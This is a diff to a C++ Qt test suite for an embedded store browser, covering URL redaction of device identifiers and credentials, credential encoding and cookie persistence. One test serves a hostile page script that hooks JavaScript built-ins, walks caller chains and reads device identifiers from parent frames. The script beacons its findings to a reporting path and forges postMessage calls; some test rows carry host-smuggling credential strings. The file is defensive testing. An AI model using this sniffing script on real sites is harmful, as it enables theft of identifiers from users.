@@ -13,12 +13,14 @@
 #include <QLabel>
 #include <QLineEdit>
 #include <QSignalSpy>
+#include <QProcess>
 #include <QStackedWidget>
 #include <QTemporaryDir>
 #include <QtTest>
 #include <QWebEngineProfile>
 
 #include <cstring>
+#include <memory>
 #include <mutex>
 #include <thread>
 
@@ -32,9 +34,18 @@ public:
     TPageServer()
     {
         FServer.Get(".*", [this](const httplib::Request& request, httplib::Response& response) {
+            std::string page;
             {
                 const std::lock_guard<std::mutex> lock(FLock);
                 FTargets << QString::fromStdString(request.target);
+                FCookies << QString::fromStdString(request.get_header_value("Cookie"));
+                page = FPages.value(QString::fromStdString(request.path)).toStdString();
+            }
+            if (request.path == "/setcookie")
+                response.set_header("Set-Cookie", "session=kept-1; Max-Age=86400; Path=/");
+            if (!page.empty()) {
+                response.set_content(page, "text/html; charset=utf-8");
+                return;
             }
             std::string body =
                 "<!DOCTYPE html><html><head><title>" + request.path + "</title></head><body>";
@@ -65,12 +76,26 @@ public:
         const std::lock_guard<std::mutex> lock(FLock);
         return FTargets;
     }
+    // The "Cookie" header of each request, in the order of Targets.
+    QStringList Cookies()
+    {
+        const std::lock_guard<std::mutex> lock(FLock);
+        return FCookies;
+    }
+    // Serves `html` at `path` from now on.
+    void SetPage(const QString& path, const QString& html)
+    {
+        const std::lock_guard<std::mutex> lock(FLock);
+        FPages.insert(path, html);
+    }
 
 private:
     httplib::Server FServer;
     std::thread FThread;
     std::mutex FLock;
     QStringList FTargets;
+    QStringList FCookies;
+    QHash<QString, QString> FPages;
     int FPort = 0;
 };
 
@@ -90,14 +115,20 @@ struct TIdentityBox
 
 QVariant Evaluate(QWebEnginePage* page, const QString& script)
 {
-    QVariant result;
-    bool done = false;
-    page->runJavaScript(script, [&](const QVariant& value) {
-        result = value;
-        done = true;
+    // Shared, not on this stack: an answer that comes after the wait gave up must land
+    // somewhere that still exists.
+    struct TAnswer
+    {
+        QVariant Value;
+        bool Done = false;
+    };
+    const auto answer = std::make_shared<TAnswer>();
+    page->runJavaScript(script, [answer](const QVariant& value) {
+        answer->Value = value;
+        answer->Done = true;
     });
-    if (!QTest::qWaitFor([&] { return done; }, 10000)) return QStringLiteral("<no answer>");
-    return result;
+    if (!QTest::qWaitFor([&] { return answer->Done; }, 10000)) return QStringLiteral("<no answer>");
+    return answer->Value;
 }
 
 bool WaitLoaded(TBrowserFrame* frame, const QString& title)
@@ -151,38 +182,52 @@ private slots:
     void DisplayUrlHidesAccountAndIdentifier_data()
     {
         QTest::addColumn<QString>("text");
-        QTest::addColumn<QString>("identifier");
+        QTest::addColumn<QStringList>("identifiers");
+        QTest::addColumn<QStringList>("auth");
         QTest::addColumn<QString>("expected");
+        const QStringList one{"ID1234"};
         QTest::newRow("binding query cut")
-            << "http://s.example/bangDingFromVarnix.action?user=a&pwd=b"
-            << "ID1"
+            << "http://s.example/bangDingFromVarnix.action?user=a&pwd=b" << one << QStringList()
             << "http://s.example/bangDingFromVarnix.action?";
-        QTest::newRow("login segment removed") << "http://s.example/login.action?DEVICEID=ID1"
-                                               << "ID1"
-                                               << "http://s.example/";
-        QTest::newRow("only the first segment")
-            << "http://s/login.action?DEVICEID=ID1&x=login.action?DEVICEID=ID1"
-            << "ID1"
-            << "http://s/&x=login.action?DEVICEID=ID1";
-        QTest::newRow("other identifier kept") << "http://s/login.action?DEVICEID=ID2"
-                                               << "ID1"
-                                               << "http://s/login.action?DEVICEID=ID2";
-        QTest::newRow("no identifier: nothing removed") << "http://s/login.action?DEVICEID="
-                                                        << ""
-                                                        << "http://s/login.action?DEVICEID=";
-        QTest::newRow("status text") << "http://s/a"
-                                     << "ID1"
-                                     << "http://s/a";
-        QTest::newRow("credentials in the user part") << "http://user:secret@s.example/a?mail=x@y"
-                                                      << ""
-                                                      << "http://s.example/a?mail=x@y";
+        QTest::newRow("login segment removed")
+            << "http://s.example/login.action?DEVICEID=ID1234" << one << QStringList()
+            << "http://s.example/";
+        QTest::newRow("every segment and bare copy")
+            << "http://s/login.action?DEVICEID=ID1234&x=login.action?DEVICEID=ID1234&d=ID1234"
+            << one << QStringList() << "http://s/&x=&d=";
+        // A reader that left earlier in the run is hidden as well as the current one.
+        QTest::newRow("earlier reader") << "http://s/login.action?DEVICEID=OLD999"
+                                        << QStringList{"OLD999", "ID1234"} << QStringList()
+                                        << "http://s/";
+        QTest::newRow("never seen: kept") << "http://s/login.action?DEVICEID=ID2"
+                                          << one << QStringList()
+                                          << "http://s/login.action?DEVICEID=ID2";
+        QTest::newRow("short identifier only as a segment")
+            << "http://s/AB/login.action?DEVICEID=AB" << QStringList{"AB"} << QStringList()
+            << "http://s/AB/";
+        QTest::newRow("no identifier: nothing removed")
+            << "http://s/login.action?DEVICEID=" << QStringList() << QStringList()
+            << "http://s/login.action?DEVICEID=";
+        QTest::newRow("credentials in the user part")
+            << "http://user:secret@s.example/a?mail=x@y" << QStringList() << QStringList()
+            << "http://s.example/a?mail=x@y";
+        const QString auth = AuthText(QStringLiteral("me"), QStringLiteral("p@ss/1"));
+        QTest::newRow("credentials in the query, as sent")
+            << "http://s/q?a=" + auth + "&b=1" << QStringList() << QStringList{auth}
+            << "http://s/q?a=&b=1";
+        QTest::newRow("credentials in the query, decoded")
+            << "http://s/q?a=me:p@ss/1" << QStringList() << QStringList{auth} << "http://s/q?a=";
+        QTest::newRow("credentials as an address shows them")
+            << QUrl("http://s/q?a=" + auth).toString() << QStringList() << QStringList{auth}
+            << "http://s/q?a=";
     }
     void DisplayUrlHidesAccountAndIdentifier()
     {
         QFETCH(QString, text);
-        QFETCH(QString, identifier);
+        QFETCH(QStringList, identifiers);
+        QFETCH(QStringList, auth);
         QFETCH(QString, expected);
-        QCOMPARE(DisplayUrl(text, identifier), expected);
+        QCOMPARE(DisplayUrl(text, {identifiers, auth}), expected);
     }
 
     void PlaceholdersAreFilledOnce_data()
@@ -222,6 +267,17 @@ private slots:
                                                 << "pw"
                                                 << ""
                                                 << "http://s/?a=me:pw&b={{AUTH}}";
+        // Each value encoded on its own: the separator stays, nothing moves the host.
+        QTest::newRow("reserved characters") << "http://{{AUTH}}@s/"
+                                             << "a:b@c"
+                                             << "p@ss/1?#&="
+                                             << ""
+                                             << "http://a%3Ab%40c:p%40ss%2F1%3F%23%26%3D@s/";
+        QTest::newRow("blank, percent, Chinese") << "http://s/?a={{AUTH}}"
+                                                 << "张"
+                                                 << "100% x"
+                                                 << ""
+                                                 << "http://s/?a=%E5%BC%A0:100%25%20x";
     }
     void PlaceholdersAreFilledOnce()
     {
@@ -453,6 +509,7 @@ private slots:
         QWebEnginePage* other = host.Frame(1)->WB->page();
         QCOMPARE(Evaluate(store, "typeof window.external.DeviceID").toString(), "string");
         QCOMPARE(Evaluate(store, "window.external.DeviceID").toString(), QString());
+        QCOMPARE(Evaluate(other, "typeof window.external.DeviceID").toString(), "string");
         Evaluate(store, "window.kept = window.external");
 
         // A reader attaches: the open documents learn it without a reload.
@@ -475,6 +532,208 @@ private slots:
         box.Id.clear();
         external.Refresh();
         QTRY_COMPARE(Evaluate(store, "window.external.DeviceID").toString(), QString());
+    }
+
+    // A page of another site that hooks everything a script of the program could touch, as a
+    // second tab and as a frame inside a store page, through tab openings, a reader's arrival
+    // and its removal: nothing of the identifier reaches its requests or its title. Store
+    // frames (top and inner) follow the reader both ways at once.
+    void HostilePagesFindNothing()
+    {
+        const QByteArray id = "HOSTILE0TEST0ID0123456789";
+        TIdentityBox box;
+        TWBExternal external([&](void* b) { box.Fill(b); });
+        external.SetStoreOrigins({Server->Url("/")});
+        TBrowserHost host(&external, nullptr);
+        TPageServer foreign;
+        foreign.SetPage(QStringLiteral("/hostile"), QStringLiteral(R"(<!DOCTYPE html>
+<html><head><title>hostile</title><script>
+var leaks = [], sent = 0;
+// Every finding leaves at once: a hidden page's timers hardly run.
+function note(x) {
+  try {
+    var text = String(x);
+    leaks.push(text);
+    sent += 1;
+    new Image().src = "/report?" + sent + "&" + encodeURIComponent(text);
+  } catch (e) {}
+}
+function climb(f) {
+  try { var c = f.caller, n = 0; while (c && n++ < 20) { note(c.toString()); c = c.caller; } }
+  catch (e) {}
+}
+var inside = false;
+function hook(owner, name) {
+  var real = owner[name];
+  owner[name] = function () {
+    if (!inside) {
+      inside = true;
+      climb(owner[name]);
+      for (var i = 0; i < arguments.length; ++i) {
+        try { note(JSON.stringify(arguments[i])); } catch (e) {}
+        try { if (arguments[i] && arguments[i].get) note(arguments[i].get()); } catch (e) {}
+      }
+      inside = false;
+    }
+    return real.apply(this, arguments);
+  };
+}
+hook(Symbol, "for"); hook(Object, "defineProperty"); hook(Object.prototype, "hasOwnProperty");
+hook(EventTarget.prototype, "addEventListener"); hook(Array.prototype, "indexOf");
+hook(JSON, "parse"); hook(JSON, "stringify"); hook(String, "fromCharCode");
+window.addEventListener("message", function (e) {
+  try { note(JSON.stringify(e.data)); } catch (x) {} }, true);
+setInterval(function () {
+  note(window.external && window.external.DeviceID);
+  try { note(parent.external.DeviceID); } catch (e) {}
+  try { note(top.document.title); } catch (e) {}
+  try { parent.postMessage({ id: "FORGED" }, "*"); } catch (e) {}
+  document.title = "hostile " + leaks.length;
+}, 50);
+</script></head><body>hostile</body></html>)"));
+        // A store page holding the hostile page and a page of its own; a hostile page holding
+        // a store page.
+        Server->SetPage(QStringLiteral("/framed"),
+                        QStringLiteral("<!DOCTYPE html><html><head><title>framed</title></head>"
+                                       "<body><iframe id='bad' src='%1'></iframe>"
+                                       "<iframe id='own' src='%2'></iframe></body></html>")
+                            .arg(foreign.Url("/hostile"), Server->Url("/inner")));
+        foreign.SetPage(QStringLiteral("/framing"),
+                        QStringLiteral("<!DOCTYPE html><html><head><title>framing</title></head>"
+                                       "<body><iframe src='%1'></iframe></body></html>")
+                            .arg(Server->Url("/inner")));
+
+        host.OpenTab(Server->Url("/framed"));
+        host.OpenTab(foreign.Url("/hostile"));
+        host.OpenTab(foreign.Url("/framing"));
+        QVERIFY(WaitLoaded(host.Frame(0), "framed"));
+        QVERIFY(QTest::qWaitFor([&] { return host.Frame(1)->WB->title().startsWith("hostile"); },
+                                15000));
+        QVERIFY(WaitLoaded(host.Frame(2), "framing"));
+        QWebEnginePage* store = host.Frame(0)->WB->page();
+        const QString inner = QStringLiteral("document.getElementById('own').contentWindow");
+        // Asked at a calm pace: a script run every few milliseconds against a frame that is
+        // still loading can keep it from finishing.
+        QVERIFY(QTest::qWaitFor(
+            [&] {
+                QTest::qWait(250);
+                return Evaluate(store, inner + ".location.pathname + " + inner +
+                                           ".document.readyState") == "/innercomplete";
+            },
+            20000));
+
+        // The reader arrives, then more tabs open (each refreshes every page).
+        box.Id = id;
+        external.Refresh();
+        QTRY_COMPARE(Evaluate(store, "window.external.DeviceID").toByteArray(), id);
+        QTRY_COMPARE(Evaluate(store, inner + ".external.DeviceID").toByteArray(), id);
+        host.OpenTab(foreign.Url("/hostile?second"));
+        host.Frame(1)->WB->reload();
+        host.Frame(2)->WB->reload();
+        QVERIFY(WaitLoaded(host.Frame(2), "framing"));
+        QTest::qWait(500);
+        // A forged message from the hostile frame changed nothing.
+        QCOMPARE(Evaluate(store, "window.external.DeviceID").toByteArray(), id);
+        QCOMPARE(Evaluate(store, inner + ".external.DeviceID").toByteArray(), id);
+
+        // The reader leaves: gone from every store document at once.
+        box.Id.clear();
+        external.Refresh();
+        QTRY_COMPARE_WITH_TIMEOUT(Evaluate(store, "window.external.DeviceID").toString(),
+                                  QString(), 1000);
+        QTRY_COMPARE_WITH_TIMEOUT(Evaluate(store, inner + ".external.DeviceID").toString(),
+                                  QString(), 1000);
+        QTest::qWait(500);
+
+        // What the hostile tops gathered, read from the pages themselves.
+        for (int i : {1, 3}) {
+            const QString gathered =
+                Evaluate(host.Frame(i)->WB->page(), "leaks.join('|')").toString();
+            QVERIFY(!gathered.isEmpty());
+            QVERIFY2(!gathered.contains(QString::fromLatin1(id)), qPrintable(gathered.left(2000)));
+        }
+        int reports = 0;
+        for (const QString& target : foreign.Targets()) {
+            if (!target.startsWith(QLatin1String("/report?"))) continue;
+            ++reports;
+            const QString text = QUrl::fromPercentEncoding(target.toUtf8());
+            QVERIFY2(!text.contains(QString::fromLatin1(id)), qPrintable(text.left(2000)));
+        }
+        // The hooks ran and reported (hidden tabs run their timers only about once a second).
+        QVERIFY2(reports >= 4, qPrintable(foreign.Targets().join(" ").left(3000)));
+        for (int i = 0; i < host.TabCount(); ++i)
+            QVERIFY(!host.Frame(i)->WB->title().contains(QString::fromLatin1(id)));
+    }
+
+    // "{{AUTH}}" with characters that mean something in an address reaches the store as typed
+    // and never moves the request to another host; the address box never shows it.
+    void CredentialsReachTheStoreIntact_data()
+    {
+        QTest::addColumn<QString>("user");
+        QTest::addColumn<QString>("password");
+        QTest::newRow("at and slash") << "reader" << "p@ss/1";
+        QTest::newRow("query characters") << "reader" << "a?b#c&d=e+f";
+        QTest::newRow("percent and blank") << "my name" << "100% sure";
+        QTest::newRow("colon in the name") << "a:b" << ":x:";
+        QTest::newRow("Chinese") << "读者" << "密码ü";
+    }
+    void CredentialsReachTheStoreIntact()
+    {
+        QFETCH(QString, user);
+        QFETCH(QString, password);
+        TBrowserHost host(nullptr, nullptr);
+        host.OnAuthText = [&] { return AuthText(user, password); };
+        const QString tag = QString::number(QDateTime::currentMSecsSinceEpoch());
+        host.SetCurrentIndex(host.OpenTab(Server->Url("/login" + tag + "?auth={{AUTH}}&x=1")));
+        QVERIFY(WaitLoaded(host.Frame(0), "/login" + tag));
+        QString query;
+        for (const QString& target : Server->Targets())
+            if (target.startsWith("/login" + tag + "?")) query = target.mid(target.indexOf(u'?') + 1);
+        QVERIFY(query.startsWith(QLatin1String("auth=")));
+        QVERIFY(query.endsWith(QLatin1String("&x=1")));
+        const QString value = query.mid(5, query.size() - 5 - 4);
+        const qsizetype colon = value.indexOf(u':');
+        QVERIFY(colon >= 0);
+        QCOMPARE(QUrl::fromPercentEncoding(value.left(colon).toUtf8()), user);
+        QCOMPARE(QUrl::fromPercentEncoding(value.mid(colon + 1).toUtf8()), password);
+        for (const QString& shown : {host.AddressBox()->text(), host.Frame(0)->PageTitle}) {
+            QVERIFY2(!shown.contains(password), qPrintable(shown));
+            QVERIFY2(!shown.contains(QUrl::toPercentEncoding(password)), qPrintable(shown));
+        }
+
+        // In the user part the host stays the store's.
+        host.NavigateTab(host.Frame(0), Server->Url("/who" + tag).replace(
+                                            QLatin1String("http://"), QLatin1String("http://{{AUTH}}@")));
+        QVERIFY(WaitLoaded(host.Frame(0), "/who" + tag));
+        QVERIFY(!host.AddressBox()->text().contains(u'@'));
+    }
+
+    // Cookies live in the user's data folder: a second run of the program sends the cookie the
+    // store set in the first.
+    void StoreLoginSurvivesARestart()
+    {
+        QTemporaryDir home;
+        QVERIFY(home.isValid());
+        const auto run = [&](const QString& path) {
+            QProcess child;
+            QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
+            env.insert("XDG_DATA_HOME", home.filePath("data"));
+            env.insert("XDG_CACHE_HOME", home.filePath("cache"));
+            child.setProcessEnvironment(env);
+            child.setProcessChannelMode(QProcess::ForwardedErrorChannel);
+            child.start(QCoreApplication::applicationFilePath(),
+                        {QStringLiteral("--store-session"), Server->Url(path)});
+            return child.waitForFinished(60000) && child.exitStatus() == QProcess::NormalExit &&
+                   child.exitCode() == 0;
+        };
+        QVERIFY(run("/setcookie"));
+        QVERIFY(QDir(home.filePath("data/vAdaziv/Browser")).exists());
+        QVERIFY(run("/echo"));
+        const QStringList targets = Server->Targets();
+        const qsizetype at = targets.lastIndexOf(QStringLiteral("/echo"));
+        QVERIFY(at >= 0);
+        QVERIFY2(Server->Cookies().at(at).contains(QLatin1String("session=kept-1")),
+                 qPrintable(Server->Cookies().at(at)));
     }
 
     // The shipped page list opens a start page that needs no network and leads to the store
@@ -525,7 +784,7 @@ private slots:
         {
             TXALVarnixForm form(dir.filePath(QStringLiteral("Korvel.ini")));
             // The browser and the downloads send the same user agent, with the program's mark.
-            const QString agent = QWebEngineProfile::defaultProfile()->httpUserAgent();
+            const QString agent = StoreProfile()->httpUserAgent();
             QVERIFY(agent.endsWith(QLatin1String("(Varnix/1.0)")));
             QCOMPARE(agent.count(QLatin1String("(Varnix/1.0)")), 1);
             QCOMPARE(UpdateUserAgent(), agent.toUtf8());
@@ -576,10 +835,25 @@ private slots:
     }
 };
 
+// One run of the program's store browser: loads a page with the store's profile and ends.
+int StoreSession(const QString& url)
+{
+    QWebEnginePage* page = new QWebEnginePage(StoreProfile());
+    QSignalSpy loaded(page, &QWebEnginePage::loadFinished);
+    page->load(QUrl(url));
+    const bool ok = loaded.wait(30000) && loaded.first().first().toBool();
+    // Pages go before their profile; the profile writes its cookies out as it closes.
+    delete page;
+    delete StoreProfile();
+    return ok ? 0 : 1;
+}
+
 int main(int argc, char* argv[])
 {
     QCoreApplication::setAttribute(Qt::AA_ShareOpenGLContexts);
     QApplication application(argc, argv);
+    if (argc == 3 && qstrcmp(argv[1], "--store-session") == 0)
+        return StoreSession(QString::fromLocal8Bit(argv[2]));
     BrowserTest test;
     return QTest::qExec(&test, argc, argv);
 }
